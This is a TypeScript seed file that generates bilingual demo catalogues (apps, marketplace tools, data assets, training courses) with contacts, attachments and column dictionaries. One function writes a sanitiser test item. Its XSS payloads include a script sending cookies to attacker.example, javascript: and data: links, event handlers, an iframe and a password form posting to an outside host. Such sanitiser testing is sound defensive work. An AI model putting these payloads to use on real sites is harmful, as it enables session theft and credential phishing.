/**
 * The catalogues' seed, made in code so that it is large enough to page through: per catalogue a handful of
 * categories (one of them empty), one category of more than 40 items, a few items in two categories, long
 * bilingual names, items with and without pictures and contact photos, and one item whose introduction carries
 * hostile HTML (scripts, event handlers, script links) for the device's sanitiser to deal with.
 * Introductions name their pictures as "{{chart:N}}", which the seed turns into file addresses.
 */
import type { MediaSpec } from '../assistant/media.js';
import type { CatalogueKey } from './catalogues.js';

/**
 * Numbers start again at 1 in each catalogue, so an id means something only together with its
 * catalogue key. The categories built below all have parentId 0.
 */
export interface SeedCategory {
  id: number;
  name: string;
  parentId: number;
}

/**
 * The png member adds a picture described by a colour and a variant number to the kinds that
 * MediaSpec covers. Only the description is kept here, no bytes.
 */
export type SeedFile = MediaSpec | { type: 'png'; colour: string; variant: number };

/**
 * The attachments table refuses a file name that is empty or holds a slash or backslash, so a name
 * added here must keep to that.
 */
export interface SeedAttachment {
  name: string;
  file: SeedFile;
}

/**
 * A null photo stands for a contact without a picture; otherwise the colour is all that describes
 * it.
 */
export interface SeedContact {
  name: string;
  email: string;
  photo: { colour: string } | null;
}

/**
 * A finished item with its number, HTML and derived figures filled in by buildCatalogue. It holds
 * plain data and no object identifiers.
 */
export interface SeedItem {
  id: number;
  name: string;
  statement: string;
  body: string;
  /**
   * Category ids, not positions: the featured texts give positions, and buildCatalogue translates
   * them, so position 0 arrives here as id 1.
   */
  categories: number[];
  /** Index into the catalogue's pictures, or null for an item without one. */
  picture: number | null;
  contact: SeedContact;
  /** Rating in hundredths. */
  rate: number;
  views: number;
  attachments: SeedAttachment[];
  /**
   * Key of the item's column dictionary, set for data assets only. One data asset has null as
   * well, so that the case without a dictionary occurs.
   */
  viewOid: string | null;
}

/**
 * What the seed gets for one catalogue. Items stand in the order of their numbers, which run
 * without gaps from the catalogue's first one.
 */
export interface SeedCatalogue {
  key: CatalogueKey;
  /** Shape of the item pictures; data assets have none. */
  pictureKind: 'square' | 'wide' | null;
  /**
   * An item's picture is an index into this list, so reordering or shortening it changes which
   * colour existing items point to. It is empty where pictureKind is null.
   */
  pictureColours: string[];
  categories: SeedCategory[];
  items: SeedItem[];
}

/**
 * Length is text because it can hold precision and scale, as in '13,3'. Nullable is the word 'YES'
 * or 'NO', and an empty defaultValue means no default is given.
 */
export interface SeedColumn {
  name: string;
  comments: string;
  dataType: string;
  length: string;
  nullable: string;
  defaultValue: string;
}

/** Pictures that introductions show, by number. */
export const CHART_COLOURS = ['#0b7a75', '#1f6feb', '#9a6700'];

/**
 * Handed out in turn by item position, modulo the seven entries. Positions 2 and 5 have no photo,
 * so any catalogue of at least three items shows contacts both with and without one.
 */
export const CONTACTS: SeedContact[] = [
  { name: 'Lena Zhou 周丽娜', email: 'lena.zhou@corvane.example', photo: { colour: '#0b7a75' } },
  { name: 'Chen Wei 陈伟', email: 'chen.wei@corvane.example', photo: { colour: '#1f6feb' } },
  { name: 'Mei Lin 林梅', email: 'mei.lin@partner.example', photo: null },
  { name: 'Jonas Berger', email: 'jonas.berger@corvane.example', photo: { colour: '#8250df' } },
  { name: 'Priya Nair', email: 'priya.nair@corvane.example', photo: { colour: '#bf3989' } },
  { name: '王芳', email: 'wang.fang@corvane.example', photo: null },
  { name: 'Tomás Ortega', email: 'tomas.ortega@corvane.example', photo: { colour: '#9a6700' } },
];

/**
 * English first, Chinese second; the code that joins names relies on this order.
 */
type Pair = readonly [string, string];

/**
 * The hand-written part of a catalogue, from which buildCatalogue makes the full item list.
 * Numbers follow from position, so inserting a featured entry moves the number of every item after
 * it, the generated ones included.
 */
interface CatalogueTexts {
  key: CatalogueKey;
  /**
   * Number of the first item; the others count up from it. The starting numbers lie 1000 apart,
   * and a catalogue has 48 or 49 items, so the ranges do not meet.
   */
  firstId: number;
  pictureKind: SeedCatalogue['pictureKind'];
  pictureColours: string[];
  /** The first category is the big one; the last one stays empty. */
  categories: Pair[];
  /**
   * Subjects times kinds must give at least BIG_CATEGORY_SIZE combinations, or the big category
   * comes out smaller than planned. Each catalogue has 11 subjects and 4 kinds, which makes 44 for
   * the 42 needed.
   */
  subjects: Pair[];
  kinds: Pair[];
  /** Items of their own: a long bilingual name, a category or two each (by position, 0 = the big one). */
  featured: Array<{ name: string; statement: string; categories: number[] }>;
  /**
   * Ends in a slash, because the item number is appended directly.
   */
  portal: string;
}

/**
 * The first featured entry of each catalogue carries the long bilingual name that the tests look
 * for (more than 80 characters). No featured entry may name the last category position, since that
 * category has to stay empty.
 */
const TEXTS: CatalogueTexts[] = [
  {
    key: 'appStore',
    firstId: 1001,
    pictureKind: 'square',
    pictureColours: ['#0b7a75', '#1f6feb', '#8250df', '#bf3989', '#d1242f', '#9a6700', '#1a7f37', '#116329'],
    categories: [
      ['Office & Collaboration', '办公协作'],
      ['Finance', '财务'],
      ['Human Resources', '人力资源'],
      ['Manufacturing', '生产制造'],
      ['Analytics', '数据分析'],
      ['Archived', '已归档'],
    ],
    subjects: [
      ['Meeting Room', '会议室'],
      ['Visitor', '访客'],
      ['Document', '文档'],
      ['Travel', '差旅'],
      ['Task', '任务'],
      ['Calendar', '日程'],
      ['Survey', '问卷'],
      ['Notice', '公告'],
      ['Asset', '资产'],
      ['Contract', '合同'],
      ['Seal', '用印'],
    ],
    kinds: [
      ['Booking', '预订'],
      ['Tracker', '跟踪'],
      ['Portal', '门户'],
      ['Assistant', '助手'],
    ],
    featured: [
      {
        name: 'Global Supplier Quality and Compliance Management Portal for Multi-Site Manufacturing Operations 多工厂生产运营全球供应商质量与合规管理门户',
        statement:
          'Supplier audits, corrective actions and certificates for every plant in one place. 一站式管理各工厂的供应商审核、纠正措施与证书。',
        categories: [3, 4],
      },
      {
        name: 'Expense Claims 费用报销',
        statement: 'Claim travel and business expenses from your phone and follow the approval.',
        categories: [1],
      },
      {
        name: 'Payslip and Tax Certificates Self-Service 工资单与完税证明自助服务',
        statement: 'Your monthly payslips and yearly tax certificates.',
        categories: [2, 1],
      },
      {
        name: 'Line Performance Board 产线绩效看板',
        statement: 'Output, scrap and downtime of each production line by shift.',
        categories: [3, 4],
      },
      { name: 'Sales Cockpit 销售驾驶舱', statement: 'Orders, forecast and margin by region.', categories: [4] },
      { name: 'Leave and Attendance 假勤管理', statement: 'Apply for leave and check your attendance record.', categories: [2] },
    ],
    portal: 'https://apps.corvane.example/app/',
  },
  {
    key: 'marketplace',
    firstId: 2001,
    pictureKind: 'wide',
    pictureColours: ['#116329', '#0969da', '#6639ba', '#bf3989', '#9a6700', '#0b7a75'],
    categories: [
      ['Productivity', '效率工具'],
      ['Integration', '系统集成'],
      ['Security', '安全'],
      ['Design', '设计'],
      ['Coming soon', '即将上线'],
    ],
    subjects: [
      ['Note', '笔记'],
      ['Whiteboard', '白板'],
      ['Translation', '翻译'],
      ['Scanner', '扫描'],
      ['Timer', '计时'],
      ['Poll', '投票'],
      ['Mind Map', '思维导图'],
      ['Checklist', '清单'],
      ['Clipboard', '剪贴板'],
      ['Signature', '签名'],
      ['Reminder', '提醒'],
    ],
    kinds: [
      ['Lite', '精简版'],
      ['Pro', '专业版'],
      ['Kit', '工具包'],
      ['Studio', '工作室'],
    ],
    featured: [
      {
        name: 'Enterprise Single Sign-On Connector for Legacy Manufacturing Execution Systems 面向传统制造执行系统的企业单点登录连接器',
        statement: 'Lets the old MES screens sign users in with their staff id. 让旧版MES界面使用员工号登录。',
        categories: [1, 2],
      },
      { name: 'Password Vault 密码保险箱', statement: 'Keeps shared team passwords encrypted.', categories: [2] },
      {
        name: 'ERP Data Bridge ERP数据桥',
        statement: 'Moves master data between the ERP and department tools every night.',
        categories: [1],
      },
      { name: 'Icon Library 图标库', statement: 'Thousands of icons in the company style.', categories: [3] },
      { name: 'Brand Templates 品牌模板', statement: 'Slides, posters and letters in the house style.', categories: [3, 0] },
    ],
    portal: 'https://market.corvane.example/app/',
  },
  {
    key: 'dataAsset',
    firstId: 3001,
    pictureKind: null,
    pictureColours: [],
    categories: [
      ['Sales', '销售'],
      ['Supply Chain', '供应链'],
      ['Quality', '质量'],
      ['People', '人员'],
      ['Deprecated', '已停用'],
    ],
    subjects: [
      ['Order', '订单'],
      ['Customer', '客户'],
      ['Invoice', '发票'],
      ['Shipment', '发货'],
      ['Price', '价格'],
      ['Quote', '报价'],
      ['Return', '退货'],
      ['Forecast', '预测'],
      ['Channel', '渠道'],
      ['Campaign', '活动'],
      ['Contract', '合同'],
    ],
    kinds: [
      ['Daily View', '日视图'],
      ['Monthly Summary', '月汇总'],
      ['Detail', '明细'],
      ['Snapshot', '快照'],
    ],
    featured: [
      {
        name: 'Cross-Plant Inventory Turnover and Slow-Moving Stock Analysis View 跨工厂库存周转与呆滞物料分析视图',
        statement: 'Stock, turnover and age of every material in every plant. 各工厂各物料的库存、周转与库龄。',
        categories: [1],
      },
      {
        name: 'Supplier Delivery Performance 供应商交付绩效',
        statement: 'On-time and in-full deliveries by supplier and month.',
        categories: [1, 2],
      },
      { name: 'Incoming Inspection Results 来料检验结果', statement: 'Inspection lots, defects and decisions.', categories: [2] },
      { name: 'Headcount by Cost Centre 成本中心人数', statement: 'Monthly headcount and movements.', categories: [3] },
      { name: 'Training Completion 培训完成情况', statement: 'Completed and overdue courses by department.', categories: [3, 0] },
    ],
    portal: 'https://data.corvane.example/asset/',
  },
  {
    key: 'training',
    firstId: 4001,
    pictureKind: 'wide',
    pictureColours: ['#1a7f37', '#0969da', '#8250df', '#d1242f', '#9a6700', '#116329', '#0b7a75'],
    categories: [
      ['Digital Skills', '数字技能'],
      ['Leadership', '领导力'],
      ['Safety', '安全生产'],
      ['Languages', '语言'],
      ['Upcoming', '即将开课'],
    ],
    subjects: [
      ['Spreadsheet', '电子表格'],
      ['Presentation', '演示文稿'],
      ['Data Literacy', '数据素养'],
      ['Low-Code', '低代码'],
      ['Cyber Hygiene', '网络安全习惯'],
      ['Prompting', '提示词'],
      ['Automation', '自动化'],
      ['Dashboard', '看板'],
      ['Cloud', '云'],
      ['Mail and Calendar', '邮件与日程'],
      ['Video Meeting', '视频会议'],
    ],
    kinds: [
      ['Basics', '入门'],
      ['Intermediate', '进阶'],
      ['Advanced', '高级'],
      ['Workshop', '工作坊'],
    ],
    featured: [
      {
        name: 'Practical Lean Six Sigma Green Belt Certification Programme for Shop-Floor Team Leaders 面向车间班组长的精益六西格玛绿带认证实战课程',
        statement: 'Eight weeks of projects on your own line, with a certificate. 在自己的产线上完成八周项目并获得证书。',
        categories: [1, 2],
      },
      {
        name: 'Leading Remote Teams 远程团队管理',
        statement: 'Trust, rhythm and feedback when the team is spread out.',
        categories: [1],
      },
      {
        name: 'Forklift Safety Refresher 叉车安全复训',
        statement: 'The yearly refresher for forklift drivers.',
        categories: [2],
      },
      { name: 'Business English Writing 商务英语写作', statement: 'Clear mails and reports in English.', categories: [3] },
      {
        name: 'Chinese for Newcomers 新同事中文课',
        statement: 'Everyday Mandarin for colleagues new to China.',
        categories: [3, 0],
      },
    ],
    portal: 'https://academy.corvane.example/course/',
  },
];

/** Items in the first (big) category. */
const BIG_CATEGORY_SIZE = 42;

/**
 * The ampersand has to be replaced first: done last, it would turn the "&lt;" just made into
 * "&amp;lt;". Single quotes are left alone, so the result fits text and double-quoted attributes,
 * not single-quoted ones.
 */
function escape(s: string): string {
  return s.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');
}

/** One of three introduction layouts: a table, lists, a picture and links. */
function introduction(t: CatalogueTexts, id: number, name: string, statement: string, contact: SeedContact, n: number): string {
  // Built from the portal prefix and the item number, so each item links to a page of its own.
  const link = `${t.portal}${id}`;
  const head = `<h3>${escape(name)}</h3><p>${escape(statement)}</p>`;
  // The tags carry no attributes, which the seed test counts on when it looks for a bare table, ul
  // or ol tag. The contact's name is escaped because it is free text; the number needs no
  // escaping.
  const table =
    '<table><thead><tr><th>Item</th><th>Details 说明</th></tr></thead><tbody>' +
    `<tr><td>Owner</td><td>${escape(contact.name)}</td></tr>` +
    `<tr><td>Available</td><td>Mon–Fri, 08:00–20:00</td></tr>` +
    `<tr><td>Reference</td><td>#${id}</td></tr></tbody></table>`;
  const lists =
    '<ul><li>Works on phone and desktop</li><li>Sign in with your staff id</li><li>支持中英文</li></ul>' +
    '<ol><li>Open the item</li><li>Read the attachment</li><li>Ask the contact</li></ol>';
  // The braces are a placeholder, not an address; the seed has to replace it before the HTML is
  // stored. Item 4 of a catalogue, counted from 0, gets chart 1. The src attribute comes first
  // because the seed test matches it right after the tag name.
  const picture = `<p><img src="{{chart:${n % CHART_COLOURS.length}}}" alt="Usage over the last six months"></p>`;
  const links = `<p>More on <a href="${link}">the portal page</a>, or write to <a href="mailto:${contact.email}">${escape(contact.email)}</a>.</p>`;
  // All three layouts contain the heading, the picture and the links, and at least one of table
  // and lists, so every item meets the seed test whichever case it falls into. There are also
  // three charts, so layout and chart go together: n = 5 gives the default layout with chart 2.
  switch (n % 3) {
    case 0:
      return head + table + picture + links;
    case 1:
      return head + lists + links + picture;
    default:
      return `${head}<p><strong>使用说明：</strong>请先阅读附件。</p>${lists}${table}${picture}${links}`;
  }
}

/** An introduction that tries every trick a sanitiser has to stop. */
function hostileIntroduction(name: string): string {
  // Besides the hostile parts this holds a bare list and table, a chart placeholder and links, so
  // the item passes the same test as ordinary ones. The name is escaped, so the active markup
  // comes from the literal text alone. The first and last paragraphs are plain: if one is missing
  // after cleaning, the sanitiser has cut too much.
  return (
    `<h3>${escape(name)}</h3>` +
    '<p>Normal text before the tricks.</p>' +
    '<script>document.location="https://attacker.example/steal?c="+document.cookie</script>' +
    '<img src="{{chart:0}}" onerror="alert(1)" onload="alert(2)" alt="chart">' +
    '<p><a href="javascript:alert(document.cookie)">Open the report</a> · ' +
    '<a href="JaVaScRiPt:alert(1)">mixed case</a> · ' +
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data link</a> · ' +
    '<a href="https://apps.corvane.example/" onclick="alert(3)">a good link with a handler</a></p>' +
    '<div onmouseover="alert(4)" style="background:url(javascript:alert(5))">Hover me</div>' +
    '<ul><li onclick="alert(7)">A list item with a handler</li></ul>' +
    '<table><tr><td background="javascript:alert(8)">A cell with a script background</td></tr></table>' +
    '<iframe src="https://attacker.example/frame"></iframe>' +
    '<svg><script>alert(6)</script></svg>' +
    '<form action="https://attacker.example/post"><input name="password"><button>Send</button></form>' +
    '<p>Normal text after the tricks.</p>'
  );
}

/**
 * Picks files by the item's position n. Items 0 and 5 get all four files, item 1 the PDF and the
 * CSV, item 2 the PDF and the PNG, item 3 the PDF and the text file. Data assets get an empty
 * list.
 */
function attachmentsFor(t: CatalogueTexts, id: number, n: number): SeedAttachment[] {
  if (t.key === 'dataAsset') return [];
  // Placed first in both results below; the seed test expects the first attachment of an item to
  // be a PDF.
  const pdf: SeedAttachment = {
    name: `Product sheet ${id}.pdf`,
    file: {
      type: 'pdf',
      title: `Product sheet ${id}`,
      lines: ['What it does, who it is for and how to start.', `Reference: ${id}`],
    },
  };
  // The order matters, as n % 3 selects one entry. The three have different extensions, so an item
  // with a single extra still has two kinds of file.
  const extra: SeedAttachment[] = [
    {
      name: `Release notes ${id}.txt`,
      file: { type: 'text', lines: [`Release notes for ${id}`, '1.2: faster start', '1.1: Chinese texts', '1.0: first release'] },
    },
    {
      name: `使用统计_${id}.csv`,
      file: {
        type: 'csv',
        rows: [
          ['Month', 'Users', 'Sessions'],
          ['2024-04', '312', '2,410'],
          ['2024-05', '355', '2,906'],
        ],
      },
    },
    {
      name: `Screenshot ${id}.png`,
      file: { type: 'png', colour: CHART_COLOURS[n % CHART_COLOURS.length]!, variant: n % CHART_COLOURS.length },
    },
  ];
  // Every fifth item has all four kinds, the others a PDF and one more.
  return n % 5 === 0 ? [pdf, ...extra] : [pdf, extra[n % 3]!];
}

/**
 * Every value comes from the texts and the item's position, with no clock or random numbers, so
 * two runs build the same catalogue. That is what lets a repeated seed find its earlier rows
 * unchanged.
 */
function buildCatalogue(t: CatalogueTexts): SeedCatalogue {
  // Ids are position plus one, because the schema wants category_id above 0. The second App Store
  // category becomes id 2, "Finance 财务".
  const categories = t.categories.map(([en, zh], i): SeedCategory => ({ id: i + 1, name: `${en} ${zh}`, parentId: 0 }));
  const items: SeedItem[] = [];
  // Appends one item and derives the rest of its fields from its place in the list. The order of
  // the calls therefore fixes the item numbers, pictures, ratings and attachments.
  const add = (name: string, statement: string, categoryPositions: number[], hostile = false) => {
    // Read before the push, so the first item has n = 0 and takes firstId itself as its number.
    const n = items.length;
    const id = t.firstId + n;
    // Item 9 gets the contact at position 2, one of those without a photo.
    const contact = CONTACTS[n % CONTACTS.length]!;
    // Positions 3, 10, 17 and so on have no picture; item 9 of the App Store, with 8 colours, gets
    // picture 1. The rate stays between 250 and 495, inside the schema's 0 to 500: n = 7 gives 259
    // % 246 = 13, so 263. Views stay below 2000: n = 20 gives 2620 % 2000 = 620. The first data
    // asset gets the key DV_3001, and the one at n = 5, number 3006, gets none. A category
    // position outside the list would throw here.
    items.push({
      id,
      name,
      statement,
      body: hostile ? hostileIntroduction(name) : introduction(t, id, name, statement, contact, n),
      categories: categoryPositions.map((p) => categories[p]!.id),
      picture: t.pictureKind === null || n % 7 === 3 ? null : n % t.pictureColours.length,
      contact,
      rate: 250 + ((n * 37) % 246),
      views: (n * 131) % 2000,
      attachments: attachmentsFor(t, id, n),
      viewOid: t.key !== 'dataAsset' || n === 5 ? null : `DV_${String(id)}`,
    });
  };
  // Featured items come first and so take the lowest numbers: 1001 to 1006 in the App Store, 2001
  // to 2005 in the Marketplace.
  for (const f of t.featured) add(f.name, f.statement, f.categories);
  // Counts the generated items only, so the number of featured ones does not affect the size of
  // the run below.
  let made = 0;
  // Kinds form the outer loop, so neighbouring items share a kind and differ in subject. The break
  // leaves the inner loop only; a further kind would start and stop at once. With 11 subjects the
  // limit of 42 falls in the fourth kind after nine subjects (33 + 9), leaving its last two
  // unused.
  for (const [kindEn, kindZh] of t.kinds) {
    for (const [subjectEn, subjectZh] of t.subjects) {
      if (made === BIG_CATEGORY_SIZE) break;
      // Booking and Meeting Room give the name "Meeting Room Booking 会议室预订" and a statement that
      // begins "Booking for meeting room work."
      add(
        `${subjectEn} ${kindEn} ${subjectZh}${kindZh}`,
        `${kindEn} for ${subjectEn.toLowerCase()} work. ${subjectZh}${kindZh}。`,
        [0],
      );
      made++;
    }
  }
  const first = t.categories[0]!;
  // Added last, so it moves no other item's number: it is 1049 in the App Store and 2048 in the
  // Marketplace. It also goes into the big category, which then holds at least 43 items.
  add(`Sandbox ${first[0]} ${first[1]}沙盒`, 'A test entry whose introduction tries to run scripts.', [0], true);
  // The key and picture settings pass through as they are; pictureColours is the same array as in
  // the texts, not a copy.
  return { key: t.key, pictureKind: t.pictureKind, pictureColours: t.pictureColours, categories, items };
}

/**
 * Built once, when the module is loaded. Items share their contact objects with CONTACTS, so code
 * that reads the seed must not change them in place.
 */
export const SEED_CATALOGUES: SeedCatalogue[] = TEXTS.map(buildCatalogue);

/**
 * Each entry lists name, comments, data type, length, nullable and default value, in the order
 * columnsFor unpacks them. The pool has 45 entries and must keep at least COLUMNS_PER_ASSET, or a
 * dictionary would repeat a column.
 */
const COLUMN_POOL: Array<[string, string, string, string, string, string]> = [
  ['id', 'Row id 行号', 'BIGINT', '19', 'NO', ''],
  ['user_id', 'User 用户', 'VARCHAR', '8', 'NO', ''],
  ['plant_code', 'Plant 工厂代码', 'CHAR', '4', 'NO', ''],
  ['company_code', 'Company code 公司代码', 'CHAR', '4', 'NO', '1000'],
  ['material_no', 'Material number 物料号', 'VARCHAR', '18', 'NO', ''],
  ['material_desc', 'Material description 物料描述', 'VARCHAR', '40', 'YES', ''],
  ['customer_no', 'Customer 客户编号', 'VARCHAR', '10', 'YES', ''],
  ['supplier_no', 'Supplier 供应商编号', 'VARCHAR', '10', 'YES', ''],
  ['order_no', 'Order 订单号', 'VARCHAR', '12', 'NO', ''],
  ['order_item', 'Order item 订单行', 'INTEGER', '6', 'NO', '10'],
  ['order_date', 'Order date 下单日期', 'DATE', '10', 'NO', ''],
  ['delivery_date', 'Delivery date 交货日期', 'DATE', '10', 'YES', ''],
  ['quantity', 'Quantity 数量', 'DECIMAL', '13,3', 'NO', '0'],
  ['unit', 'Unit of measure 单位', 'CHAR', '3', 'NO', 'PC'],
  ['net_value', 'Net value 净值', 'DECIMAL', '15,2', 'YES', '0.00'],
  ['currency', 'Currency 币种', 'CHAR', '3', 'NO', 'CNY'],
  ['price', 'Unit price 单价', 'DECIMAL', '11,2', 'YES', ''],
  ['discount_pct', 'Discount % 折扣', 'DECIMAL', '5,2', 'YES', '0'],
  ['tax_code', 'Tax code 税码', 'CHAR', '2', 'YES', 'J1'],
  ['region', 'Sales region 销售区域', 'VARCHAR', '20', 'YES', ''],
  ['channel', 'Distribution channel 分销渠道', 'CHAR', '2', 'NO', '10'],
  ['division', 'Division 产品组', 'CHAR', '2', 'NO', '00'],
  ['status', 'Status 状态', 'VARCHAR', '10', 'NO', 'OPEN'],
  ['is_blocked', 'Blocked flag 冻结标识', 'BOOLEAN', '1', 'NO', 'false'],
  ['created_by', 'Created by 创建人', 'VARCHAR', '12', 'NO', ''],
  ['created_at', 'Created at 创建时间', 'TIMESTAMP', '26', 'NO', 'CURRENT_TIMESTAMP'],
  ['changed_by', 'Changed by 修改人', 'VARCHAR', '12', 'YES', ''],
  ['changed_at', 'Changed at 修改时间', 'TIMESTAMP', '26', 'YES', ''],
  ['cost_centre', 'Cost centre 成本中心', 'VARCHAR', '10', 'YES', ''],
  ['profit_centre', 'Profit centre 利润中心', 'VARCHAR', '10', 'YES', ''],
  ['batch_no', 'Batch 批次', 'VARCHAR', '10', 'YES', ''],
  ['storage_loc', 'Storage location 库位', 'CHAR', '4', 'YES', ''],
  ['weight_kg', 'Gross weight in kg 毛重', 'DECIMAL', '13,3', 'YES', ''],
  ['country', 'Country 国家', 'CHAR', '2', 'YES', 'CN'],
  ['city', 'City 城市', 'VARCHAR', '35', 'YES', ''],
  ['remark', 'Remark 备注', 'VARCHAR', '255', 'YES', ''],
  ['source_system', 'Source system 来源系统', 'VARCHAR', '10', 'NO', 'ERP'],
  ['load_id', 'Load run 加载批次', 'BIGINT', '19', 'NO', ''],
  ['valid_from', 'Valid from 生效日期', 'DATE', '10', 'YES', ''],
  ['valid_to', 'Valid to 失效日期', 'DATE', '10', 'YES', '9999-12-31'],
  ['quality_grade', 'Quality grade 质量等级', 'CHAR', '1', 'YES', 'A'],
  ['inspector', 'Inspector 检验员', 'VARCHAR', '12', 'YES', ''],
  ['defect_code', 'Defect code 缺陷代码', 'VARCHAR', '8', 'YES', ''],
  ['headcount', 'Headcount 人数', 'INTEGER', '9', 'YES', '0'],
  ['course_id', 'Course 课程编号', 'VARCHAR', '12', 'YES', ''],
];

/** Columns in each dictionary. */
const COLUMNS_PER_ASSET = 40;

/** The 40 columns of the n-th data asset: the pool from an offset of its own, so that dictionaries differ. */
export function columnsFor(n: number): SeedColumn[] {
  const out: SeedColumn[] = [];
  for (let i = 0; i < COLUMNS_PER_ASSET; i++) {
    // The index wraps at the end of the pool: n = 10 starts at order_date, reaches the last entry
    // at i = 34 and goes on with the first at i = 35. Offsets 45 apart give the same list. A
    // negative n would index outside the pool and throw.
    const [name, comments, dataType, length, nullable, defaultValue] = COLUMN_POOL[(n + i) % COLUMN_POOL.length]!;
    out.push({ name, comments, dataType, length, nullable, defaultValue });
  }
  return out;
}
